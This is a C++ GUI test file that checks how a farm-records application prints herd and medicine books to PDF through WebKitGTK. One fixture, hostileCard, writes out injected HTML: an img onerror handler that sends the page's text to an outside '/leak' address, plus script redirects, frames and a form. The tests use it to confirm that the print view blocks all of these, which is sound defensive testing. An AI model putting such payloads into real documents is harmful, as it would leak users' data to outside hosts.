// Printing on the real WebKitGTK: documents printed to PDF files and read back with poppler.
#include <algorithm>
#include <chrono>
#include <regex>

#include <gtest/gtest.h>
#include <gtk/gtkunixprint.h>
#include <webkit/webkit.h>

#include "platform/gtk/documents_folder.h"
#include "platform/gtk/gtk_web_view.h"
#include "print/print_job.h"
#include "store/whole_file.h"
#include "tests/gui/menus/x11_window.h"
#include "tests/gui/web_view/loopback_listener.h"
#include "tests/support/gtk/print_session.h"
#include "tests/support/gtk/shown_window.h"
#include "web/bundle_scheme_handler.h"
#include "web/web_folder.h"

namespace orvane::test_support {
namespace {

namespace fs = std::filesystem;

constexpr const char* kStyleSheet =
    ".note::before { content: 'Added by the style sheet'; }\n"
    ".next { break-before: page; }\n"
    "@media (prefers-color-scheme: dark) { .note::after { content: ' in the dark scheme'; } }\n";

constexpr const char* kDocument =
    "<!doctype html><html><head><title>ignored</title><link rel='stylesheet' href='print.css'></head>"
    "<body><h1>Herd book of Orvane</h1><p>Ewe 1043 lambed twice.</p><p class='note'></p>"
    "<p class='next'>Second page of the herd book</p></body></html>";

struct PdfText {
    std::string text;
    int pages = 0;
    double width = 0;
    double height = 0;
    double firstWordLeft = -1;  // points from the page's left edge
};

PdfText readPdf(const fs::path& pdf) {
    PdfText read;
    read.text = commandOutput("pdftotext -layout '" + pdf.string() + "' - 2>/dev/null");
    const std::string info = commandOutput("pdfinfo '" + pdf.string() + "' 2>/dev/null");
    std::smatch match;
    if (std::regex_search(info, match, std::regex(R"(Pages:\s+(\d+))"))) read.pages = std::stoi(match[1]);
    if (std::regex_search(info, match, std::regex(R"(Page size:\s+([\d.]+) x ([\d.]+) pts)"))) {
        read.width = std::stod(match[1]);
        read.height = std::stod(match[2]);
    }
    const std::string boxes = commandOutput("pdftotext -bbox -f 1 -l 1 '" + pdf.string() + "' - 2>/dev/null");
    if (std::regex_search(boxes, match, std::regex(R"re(<word xMin="([\d.]+)")re")))
        read.firstWordLeft = std::stod(match[1]);
    return read;
}

// A document print as the host starts it, with the test waiting for its end.
struct RunningPrint {
    std::shared_ptr<PrintJob> job;
    bool done = false;
    bool loadFinished = false;

    RunningPrint(gtk::GtkPlatform& platform, std::shared_ptr<platform::Window> window, const std::string& html,
                 const std::string& title = "Herd book",
                 platform::Orientation pages = platform::Orientation::Portrait)
        : job(PrintJob::create(html, title, std::move(window),
                               std::make_shared<BundleSchemeHandler>(*webFolderOf(platform), platform.typeRegistry()),
                               platform, pages)) {
        job->onDone = [this] { done = true; };
        g_signal_connect(printWidget(), "load-changed",
                         G_CALLBACK(+[](WebKitWebView*, WebKitLoadEvent event, gpointer self) {
                             if (event == WEBKIT_LOAD_FINISHED) static_cast<RunningPrint*>(self)->loadFinished = true;
                         }),
                         this);
        job->start();
    }
    ~RunningPrint() { g_signal_handlers_disconnect_by_data(printWidget(), this); }
    GtkWidget* printWidget() const { return gtk::gtkWidgetOf(job->printView()); }
};

// The print dialog of the process, once one is shown.
GtkPrintUnixDialog* shownPrintDialog() { return shownWindow<GtkPrintUnixDialog>(GTK_TYPE_PRINT_UNIX_DIALOG); }

// How long the person waits for the dialog and its printers before giving up: the dialog runs
// in a main loop of its own, so a test that never answers it would hang rather than fail.
constexpr gint64 kPatience = gint64{30} * G_USEC_PER_SEC;

// Plays the person at the next print dialog: `answer` runs once the dialog is up.
void answerNextDialog(std::function<void(GtkPrintUnixDialog*)> answer) {
    struct Wait {
        std::function<void(GtkPrintUnixDialog*)> answer;
        gint64 deadline;
    };
    g_timeout_add_full(
        G_PRIORITY_DEFAULT, 20,
        [](gpointer data) -> gboolean {
            auto* wait = static_cast<Wait*>(data);
            GtkPrintUnixDialog* dialog = shownPrintDialog();
            if (dialog) {
                wait->answer(dialog);
                return G_SOURCE_REMOVE;
            }
            if (g_get_monotonic_time() < wait->deadline) return G_SOURCE_CONTINUE;
            ADD_FAILURE() << "no print dialog was shown";
            return G_SOURCE_REMOVE;
        },
        new Wait{std::move(answer), g_get_monotonic_time() + kPatience},
        [](gpointer data) { delete static_cast<Wait*>(data); });
}

// Runs `then` once the dialog has selected the printer named `printer`; cancels the dialog
// when it does not.
void onceThePrinterIsSelected(GtkPrintUnixDialog* dialog, std::string printer, std::function<void()> then) {
    struct Wait {
        GtkPrintUnixDialog* dialog;
        std::string printer;
        std::function<void()> then;
        gint64 deadline;
    };
    g_timeout_add_full(
        G_PRIORITY_DEFAULT, 20,
        [](gpointer data) -> gboolean {
            auto* wait = static_cast<Wait*>(data);
            GtkPrinter* selected = gtk_print_unix_dialog_get_selected_printer(wait->dialog);
            if (selected && wait->printer == gtk_printer_get_name(selected)) {
                wait->then();
                return G_SOURCE_REMOVE;
            }
            if (g_get_monotonic_time() < wait->deadline) return G_SOURCE_CONTINUE;
            ADD_FAILURE() << "the dialog never selected \"" << wait->printer << "\"; selected: "
                          << (selected ? gtk_printer_get_name(selected) : "none");
            gtk_dialog_response(GTK_DIALOG(wait->dialog), GTK_RESPONSE_CANCEL);
            return G_SOURCE_REMOVE;
        },
        new Wait{dialog, std::move(printer), std::move(then), g_get_monotonic_time() + kPatience},
        [](gpointer data) { delete static_cast<Wait*>(data); });
}

std::string fileURI(const fs::path& path) {
    gchar* uri = g_filename_to_uri(path.c_str(), nullptr, nullptr);
    std::string text = uri;
    g_free(uri);
    return text;
}

class PrintGuiTest : public ::testing::Test {
protected:
    PrintGuiTest() { session.serveFile("print.css", kStyleSheet); }
    fs::path pdf(const std::string& name) const { return session.root() / name; }

    PrintSession session;
};

TEST_F(PrintGuiTest, TheDocumentPrintsWithItsRelativeStyleSheetOnPortraitPagesWithHalfInchMargins) {
    session.run([&](gtk::GtkPlatform& platform, const std::shared_ptr<gtk::GtkMainWindow>& window) {
        platform.gtkPrintOperations().printToFileInsteadOfDialog(pdf("herd-book.pdf"));
        RunningPrint print(platform, window, kDocument);
        ASSERT_TRUE(runUntil([&] { return print.done; }, 60)) << "the print never ended";
        EXPECT_TRUE(print.loadFinished);
        EXPECT_EQ(gtk_widget_get_parent(print.printWidget()), nullptr) << "the print view stays in the window";

        const PdfText read = readPdf(pdf("herd-book.pdf"));
        EXPECT_NE(read.text.find("Herd book of Orvane"), std::string::npos) << read.text;
        EXPECT_NE(read.text.find("Added by the style sheet"), std::string::npos) << read.text;
        EXPECT_NE(read.text.find("Second page of the herd book"), std::string::npos) << read.text;
        EXPECT_EQ(read.pages, 2);
        EXPECT_LT(read.width, read.height) << "portrait";
        // 36 pt of page margin, then the body's own 8 px (6 pt) margin.
        EXPECT_GE(read.firstWordLeft, 36.0);
        EXPECT_LT(read.firstWordLeft, 48.0);
    });
}

// The medicine book as the farm page prints it, with its real style sheet: eleven columns of long
// entries fit the width of an A4 portrait page (nothing, the right border included, is cut off),
// and the dates are those of the screens, with their year.
TEST_F(PrintGuiTest, TheFarmPagesMedicineBookFitsTheWidthOfThePage) {
    const std::string sheet = readWholeFile(fs::path(ORVANE_WEB_APP_FOLDER) / "css" / "print.css").value_or("");
    ASSERT_FALSE(sheet.empty());
    fs::create_directories(session.webFolder() / "css");
    session.serveFile("css/print.css", sheet);
    const std::string html = commandOutput(std::string("'") + ORVANE_NODE + "' '" + ORVANE_MEDICINE_BOOK_PAGE + "'");
    ASSERT_NE(html.find("<table>"), std::string::npos) << html;

    session.run([&](gtk::GtkPlatform& platform, const std::shared_ptr<gtk::GtkMainWindow>& window) {
        platform.gtkPrintOperations().printToFileInsteadOfDialog(pdf("medicine-book.pdf"));
        // The page asks for the book across the page (its many columns), as the farm page does.
        RunningPrint print(platform, window, html, "Medicine book", platform::Orientation::Landscape);
        ASSERT_TRUE(runUntil([&] { return print.done; }, 60)) << "the print never ended";
        const PdfText read = readPdf(pdf("medicine-book.pdf"));
        EXPECT_NEAR(read.width, 842, 1) << "A4 across";
        EXPECT_NE(read.text.find("Milk clear"), std::string::npos) << "the last column is on the page";
        EXPECT_NE(read.text.find("9 Dec 2026"), std::string::npos) << read.text;
        // A course wraps at its dash, never inside a date.
        EXPECT_NE(read.text.find("28 Nov –"), std::string::npos) << read.text;
        EXPECT_NE(read.text.find("\n2 Dec 2026"), std::string::npos) << read.text;
        EXPECT_TRUE(std::regex_search(read.text, std::regex("UK(\\s|\xC2\xA0)123450(\\s|\xC2\xA0)600001"))) << "a tag is never broken: " << read.text;
        EXPECT_FALSE(std::regex_search(read.text, std::regex(R"(\d{4}-\d{2}-\d{2})"))) << "no ISO dates on paper";

        // The table's words stay inside its cells, and the cells inside the page's margin (12 mm,
        // 34 pt): a table wider than the page is clipped there, its last column's text running up
        // to the very edge with no room for the cell's padding and right border. The farm line
        // at the top of the first page (above 50 pt) ends at the margin itself.
        const std::string boxes = commandOutput("pdftotext -bbox '" + pdf("medicine-book.pdf").string() + "' - 2>/dev/null");
        const std::regex word(R"re(<word xMin="[\d.]+" yMin="([\d.]+)" xMax="([\d.]+)")re");
        double right = 0;
        int words = 0;
        for (auto it = std::sregex_iterator(boxes.begin(), boxes.end(), word); it != std::sregex_iterator(); ++it) {
            if (std::stod((*it)[1]) < 50) continue;
            right = std::max(right, std::stod((*it)[2]));
            ++words;
        }
        EXPECT_GT(words, 300);
        EXPECT_LE(right, read.width - 34.0 - 3.5) << "the table runs past the right margin";
    });
}

TEST_F(PrintGuiTest, ADarkDesktopStillPrintsTheLightDocument) {
    session.run([&](gtk::GtkPlatform& platform, const std::shared_ptr<gtk::GtkMainWindow>& window) {
        GtkSettings* desktop = gtk_settings_get_default();
        g_object_set(desktop, "gtk-application-prefer-dark-theme", TRUE, nullptr);
        platform.gtkPrintOperations().printToFileInsteadOfDialog(pdf("dark.pdf"));
        RunningPrint print(platform, window, kDocument);
        // On screen the print view sees the dark desktop ...
        std::optional<bool> dark;
        webkit_web_view_evaluate_javascript(
            WEBKIT_WEB_VIEW(print.printWidget()), "matchMedia('(prefers-color-scheme: dark)').matches", -1, nullptr,
            nullptr, nullptr,
            [](GObject* source, GAsyncResult* result, gpointer answer) {
                auto* view = WEBKIT_WEB_VIEW(source);
                if (JSCValue* value = webkit_web_view_evaluate_javascript_finish(view, result, nullptr)) {
                    *static_cast<std::optional<bool>*>(answer) = jsc_value_to_boolean(value);
                    g_object_unref(value);
                }
            },
            &dark);
        ASSERT_TRUE(runUntil([&] { return print.done; }, 60));
        ASSERT_TRUE(runUntil([&] { return dark.has_value(); }, 10));
        EXPECT_TRUE(*dark) << "the desktop's dark preference did not reach the engine";

        // ... but the printed page is the light one.
        const PdfText read = readPdf(pdf("dark.pdf"));
        EXPECT_NE(read.text.find("Herd book of Orvane"), std::string::npos) << read.text;
        EXPECT_EQ(read.text.find("dark scheme"), std::string::npos) << read.text;
        g_object_set(desktop, "gtk-application-prefer-dark-theme", FALSE, nullptr);
    });
}

// What a print document may hold when a value in it came from a hand-made farm document: script
// in every form, a refresh, a frame and a form, all aimed at an address outside the application.
std::string hostileCard(const std::string& outside, const std::string& refreshTo) {
    return "<!doctype html><html><head><meta http-equiv='refresh' content='0;url=" + refreshTo +
           "'><link rel='stylesheet' href='print.css'></head><body><h1>Card of ewe 1043</h1>"
           R"(<img src='no-such-photo.jpg' onerror="fetch(')" + outside +
           "/leak?' + encodeURIComponent(document.body.innerText)); location.href = '" + outside + R"(/onerror'">)"
           "<script>document.body.append('A script of the document ran'); location.href = '" + outside +
           "/script';</script>"
           "<iframe src='" + outside + "/frame'></iframe>"
           "<form action='" + outside + "/form' method='post'><input name='herd' value='all'></form>"
           R"(<img src='javascript:location.href = ")" + outside + R"(/javascript-url"'>)"
           "<p class='note'></p></body></html>";
}

TEST_F(PrintGuiTest, TheDocumentsOwnScriptsDoNotRunAndItGoesNowhere) {
    LoopbackListener outside;
    ASSERT_TRUE(outside.listening());
    // What a refresh to the print view's own base address would show instead of the card.
    session.serveFile("index.html", "<!doctype html><p>The farm page instead of the card</p>");
    const std::vector<std::string> refreshes = {outside.origin() + "/refresh", PrintJob::kBaseURL};
    session.run([&](gtk::GtkPlatform& platform, const std::shared_ptr<gtk::GtkMainWindow>& window) {
        for (size_t index = 0; index < refreshes.size(); ++index) {
            const fs::path file = pdf("card-" + std::to_string(index) + ".pdf");
            platform.gtkPrintOperations().printToFileInsteadOfDialog(file);
            RunningPrint print(platform, window, hostileCard(outside.origin(), refreshes[index]));
            ASSERT_TRUE(runUntil([&] { return print.done; }, 60)) << "the print never ended";
            EXPECT_TRUE(print.loadFinished);

            const PdfText read = readPdf(file);
            EXPECT_NE(read.text.find("Card of ewe 1043"), std::string::npos) << refreshes[index] << read.text;
            EXPECT_NE(read.text.find("Added by the style sheet"), std::string::npos) << read.text;
            EXPECT_EQ(read.text.find("A script of the document ran"), std::string::npos) << read.text;
            EXPECT_EQ(read.text.find("instead of the card"), std::string::npos) << read.text;
        }
    });
    EXPECT_FALSE(outside.contacted()) << "the print view reached an address outside the application";
}

// The policy that every print document of the farm application declares, as that module has it.
std::string printContentPolicy() {
    const std::string module = readWholeFile(std::string(ORVANE_WEB_APP_FOLDER) + "/js/core/print_html.js").value_or("");
    std::smatch match;
    return std::regex_search(module, match, std::regex(R"re(PRINT_CONTENT_POLICY = "([^"]+)")re")) ? match[1].str()
                                                                                                  : std::string();
}

TEST_F(PrintGuiTest, UnderItsOwnPolicyADocumentKeepsItsStyleSheetAndPhotosAndLoadsNothingFromOutside) {
    LoopbackListener outside;
    ASSERT_TRUE(outside.listening());
    const std::string policy = printContentPolicy();
    ASSERT_FALSE(policy.empty());
    // A 1x1 PNG photo; the picture from outside stays pending if it is ever asked for.
    const std::string html =
        R"(<!doctype html><html><head><meta http-equiv='Content-Security-Policy' content=")" + policy +
        R"("><link rel='stylesheet' href='print.css'></head>)"
        "<body><h1>Herd book of Orvane</h1><p class='note'></p>"
        "<img src='data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg=='>"
        "<img src='" + outside.origin() + "/ewe.png'></body></html>";
    session.run([&](gtk::GtkPlatform& platform, const std::shared_ptr<gtk::GtkMainWindow>& window) {
        platform.gtkPrintOperations().printToFileInsteadOfDialog(pdf("policy.pdf"));
        RunningPrint print(platform, window, html);
        ASSERT_TRUE(runUntil([&] { return print.done; }, 60)) << "the print never ended";
        EXPECT_TRUE(print.loadFinished) << "a refused picture does not hold the load up";
        const PdfText read = readPdf(pdf("policy.pdf"));
        EXPECT_NE(read.text.find("Herd book of Orvane"), std::string::npos) << read.text;
        EXPECT_NE(read.text.find("Added by the style sheet"), std::string::npos) << read.text;
    });
    EXPECT_FALSE(outside.contacted());
}

// Raw HTML without a policy of its own, reaching out in every way a document can without script:
// the shell's policy keeps all of it from the listener, and the document prints.
std::string rawDocumentReachingOut(const std::string& outside) {
    return "<!doctype html><html><head>"
           "<link rel='stylesheet' href='" + outside + "/sheet.css'>"
           "<link rel='preload' as='image' href='" + outside + "/preload.png'>"
           "<link rel='prefetch' href='" + outside + "/prefetch'>"
           "<link rel='preconnect' href='" + outside + "'>"
           "<link rel='icon' href='" + outside + "/icon.png'>"
           "<style>@import url('" + outside + "/import.css');"
           "@font-face { font-family: Far; src: url('" + outside + "/font.woff'); }"
           "h1 { font-family: Far; background-image: url('" + outside + "/background.png'); }</style>"
           "<link rel='stylesheet' href='print.css'></head><body><h1>Herd book of Orvane</h1><p class='note'></p>"
           "<img src='" + outside + "/ewe.png'><img srcset='" + outside + "/ewe-2x.png 2x'>"
           "<picture><source srcset='" + outside + "/ewe.webp'><img alt=''></picture>"
           "<p style=\"background: url('" + outside + "/inline.png')\">Inline</p>"
           "<video poster='" + outside + "/poster.png' src='" + outside + "/video.mp4'></video>"
           "<audio src='" + outside + "/audio.ogg' autoplay></audio>"
           "<object data='" + outside + "/object'></object><embed src='" + outside + "/embed'>"
           "<svg width='10' height='10'><image href='" + outside + "/svg.png' width='10' height='10'/></svg>"
           "<iframe src='" + outside + "/frame'></iframe></body></html>";
}

TEST_F(PrintGuiTest, RawHtmlWithoutAPolicyLoadsNothingFromOutsideAndStillPrints) {
    LoopbackListener outside;
    ASSERT_TRUE(outside.listening());
    session.run([&](gtk::GtkPlatform& platform, const std::shared_ptr<gtk::GtkMainWindow>& window) {
        platform.gtkPrintOperations().printToFileInsteadOfDialog(pdf("raw.pdf"));
        RunningPrint print(platform, window, rawDocumentReachingOut(outside.origin()));
        ASSERT_TRUE(runUntil([&] { return print.done; }, 60)) << "the print never ended";
        EXPECT_TRUE(print.loadFinished) << "nothing from outside holds the load up";
        const PdfText read = readPdf(pdf("raw.pdf"));
        EXPECT_NE(read.text.find("Herd book of Orvane"), std::string::npos) << read.text;
        EXPECT_NE(read.text.find("Added by the style sheet"), std::string::npos) << read.text;
        // Anything asked for late would have come by now: the print waits for the fonts.
        runUntil([] { return false; }, 0.5);
    });
    EXPECT_FALSE(outside.contacted()) << "the print view reached an address outside the application";
}

TEST_F(PrintGuiTest, ADocumentWhoseLoadNeverEndsIsPrintedAfterTheFallback) {
    const std::string html = "<!doctype html><h1>Waiting for the load to end</h1>";
    session.run([&](gtk::GtkPlatform& platform, const std::shared_ptr<gtk::GtkMainWindow>& window) {
        platform.gtkPrintOperations().printToFileInsteadOfDialog(pdf("waiting.pdf"));
        const auto start = std::chrono::steady_clock::now();
        RunningPrint print(platform, window, html);
        // As if the engine never told the end of the load (nothing may come from outside to
        // hold it up): its load events reach no one.
        for (const char* name : {"load-changed", "load-failed"}) {
            const guint signal = g_signal_lookup(name, WEBKIT_TYPE_WEB_VIEW);
            const auto unblocked = static_cast<GSignalMatchType>(G_SIGNAL_MATCH_ID | G_SIGNAL_MATCH_UNBLOCKED);
            while (gulong handler = g_signal_handler_find(print.printWidget(), unblocked, signal, 0, nullptr, nullptr,
                                                          nullptr))
                g_signal_handler_block(print.printWidget(), handler);
        }
        ASSERT_TRUE(runUntil([&] { return print.done; }, 60)) << "the print never ended";
        EXPECT_FALSE(print.loadFinished) << "the load events were meant to reach no one";
        EXPECT_GE(std::chrono::steady_clock::now() - start, std::chrono::milliseconds(4900));
        EXPECT_NE(readPdf(pdf("waiting.pdf")).text.find("Waiting for the load to end"), std::string::npos);
    });
}

TEST_F(PrintGuiTest, CancellingTheDialogEndsTheJob) {
    session.run([&](gtk::GtkPlatform& platform, const std::shared_ptr<gtk::GtkMainWindow>& window) {
        // As if an earlier print had gone to a file: the dialog then shows the file it offers.
        gtk_print_settings_set_printer(platform.gtkPrintOperations().sharedSettings(), "Print to File");
        std::string offeredFile;
        GtkWindow* parent = nullptr;
        answerNextDialog([&](GtkPrintUnixDialog* dialog) {
            parent = gtk_window_get_transient_for(GTK_WINDOW(dialog));
            onceThePrinterIsSelected(dialog, "Print to File", [&, dialog] {
                GtkPrintSettings* settings = gtk_print_unix_dialog_get_settings(dialog);
                const char* uri = gtk_print_settings_get(settings, GTK_PRINT_SETTINGS_OUTPUT_URI);
                offeredFile = uri ? uri : "";
                g_object_unref(settings);
                gtk_dialog_response(GTK_DIALOG(dialog), GTK_RESPONSE_CANCEL);
            });
        });
        RunningPrint print(platform, window, kDocument, "Medicine book");
        ASSERT_TRUE(runUntil([&] { return print.done; }, 60)) << "a cancelled print never ended";
        EXPECT_EQ(parent, window->gtkWindow());
        EXPECT_NE(offeredFile.find("/Medicine%20book.pdf"), std::string::npos) << offeredFile;
        // In the farmer's Documents folder (the home folder when there is none), never the working folder.
        gchar* documents = g_filename_to_uri(gtk::documentsFolder().c_str(), nullptr, nullptr);
        EXPECT_EQ(offeredFile.rfind(std::string(documents) + "/", 0), 0u) << offeredFile;
        g_free(documents);
        EXPECT_EQ(gtk_widget_get_parent(print.printWidget()), nullptr);
    });
}

bool xdotool(const std::string& arguments) {
    int status = 0;
    const std::string command = "xdotool " + arguments;
    return g_spawn_command_line_sync(command.c_str(), nullptr, nullptr, &status, nullptr) &&
           g_spawn_check_wait_status(status, nullptr);
}

// The farmer presses Escape at the print dialog, on a display with no window manager to hand a
// new window the keyboard: the dialog has it all the same, closes, and gives it back.
TEST_F(PrintGuiTest, EscapeClosesThePrintDialogAndTheWindowGetsTheKeyboardBack) {
    gchar* found = g_find_program_in_path("xdotool");
    const bool installed = found != nullptr;
    g_free(found);
    if (!installed) GTEST_SKIP() << "xdotool is not installed";
    session.run([&](gtk::GtkPlatform& platform, const std::shared_ptr<gtk::GtkMainWindow>& window) {
        GtkWindow* main = window->gtkWindow();
        ASSERT_TRUE(runUntil([&] { return gtk_widget_get_mapped(GTK_WIDGET(main)); }, 30));
        const auto xid = x11WindowOf(main);
        if (xid == 0) GTEST_SKIP() << "key presses are sent through X11";
        ASSERT_TRUE(xdotool("windowfocus --sync " + std::to_string(xid)));
        ASSERT_TRUE(runUntil([&] { return gtk_window_is_active(main); }, 30));

        bool dialogHadTheKeyboard = false;
        answerNextDialog([&](GtkPrintUnixDialog* dialog) {
            dialogHadTheKeyboard = runUntil([&] { return gtk_window_is_active(GTK_WINDOW(dialog)); }, 10);
            // Sent to whichever window has the keyboard, as a real key press is.
            xdotool("key Escape");
            if (!runUntil([&] { return !gtk_widget_get_visible(GTK_WIDGET(dialog)); }, 10)) {
                gtk_dialog_response(GTK_DIALOG(dialog), GTK_RESPONSE_CANCEL);
            }
        });
        RunningPrint print(platform, window, kDocument, "Herd book");
        ASSERT_TRUE(runUntil([&] { return print.done; }, 60)) << "the print never ended";
        EXPECT_TRUE(dialogHadTheKeyboard) << "the dialog opened without the keyboard";
        EXPECT_TRUE(runUntil([&] { return gtk_window_is_active(main); }, 10)) << "the keyboard did not come back";
    });
}

TEST_F(PrintGuiTest, TheSecondPrintOffersThePrinterAndPaperChosenInTheFirst) {
    session.run([&](gtk::GtkPlatform& platform, const std::shared_ptr<gtk::GtkMainWindow>& window) {
        // The person picks Print to File and Letter paper, and prints.
        answerNextDialog([&](GtkPrintUnixDialog* dialog) {
            GtkPrintSettings* settings = gtk_print_settings_new();
            gtk_print_settings_set_printer(settings, "Print to File");
            gtk_print_settings_set(settings, GTK_PRINT_SETTINGS_OUTPUT_FILE_FORMAT, "pdf");
            gtk_print_settings_set(settings, GTK_PRINT_SETTINGS_OUTPUT_URI, fileURI(pdf("chosen.pdf")).c_str());
            gtk_print_unix_dialog_set_settings(dialog, settings);
            g_object_unref(settings);
            GtkPageSetup* setup = gtk_print_unix_dialog_get_page_setup(dialog);
            GtkPaperSize* letter = gtk_paper_size_new(GTK_PAPER_NAME_LETTER);
            gtk_page_setup_set_paper_size(setup, letter);
            gtk_paper_size_free(letter);
            onceThePrinterIsSelected(dialog, "Print to File",
                                     [dialog] { gtk_dialog_response(GTK_DIALOG(dialog), GTK_RESPONSE_OK); });
        });
        {
            RunningPrint first(platform, window, kDocument);
            ASSERT_TRUE(runUntil([&] { return first.done; }, 60)) << "the first print never ended";
        }
        const PdfText read = readPdf(pdf("chosen.pdf"));
        EXPECT_NE(read.text.find("Herd book of Orvane"), std::string::npos);
        EXPECT_NEAR(read.width, 612, 1) << "Letter paper";

        // The next dialog starts from those choices, in the folder chosen, under its own name.
        std::string printer, paper, offeredFile;
        answerNextDialog([&](GtkPrintUnixDialog* dialog) {
            GtkPrintSettings* settings = gtk_print_unix_dialog_get_settings(dialog);
            printer = gtk_print_settings_get_printer(settings) ? gtk_print_settings_get_printer(settings) : "";
            g_object_unref(settings);
            GtkPageSetup* setup = gtk_print_unix_dialog_get_page_setup(dialog);
            paper = gtk_paper_size_get_name(gtk_page_setup_get_paper_size(setup));
            onceThePrinterIsSelected(dialog, "Print to File", [&, dialog] {
                GtkPrintSettings* chosen = gtk_print_unix_dialog_get_settings(dialog);
                const char* uri = gtk_print_settings_get(chosen, GTK_PRINT_SETTINGS_OUTPUT_URI);
                offeredFile = uri ? uri : "";
                g_object_unref(chosen);
                gtk_dialog_response(GTK_DIALOG(dialog), GTK_RESPONSE_CANCEL);
            });
        });
        RunningPrint second(platform, window, kDocument, "Medicine book - Hillhead Farm - 2027-01-04");
        ASSERT_TRUE(runUntil([&] { return second.done; }, 60)) << "the second print never ended";
        EXPECT_EQ(printer, "Print to File");
        EXPECT_EQ(paper, GTK_PAPER_NAME_LETTER);
        EXPECT_EQ(offeredFile, fileURI(pdf("Medicine book - Hillhead Farm - 2027-01-04.pdf"))) << "not the last print's name";
    });
}

}  // namespace
}  // namespace orvane::test_support
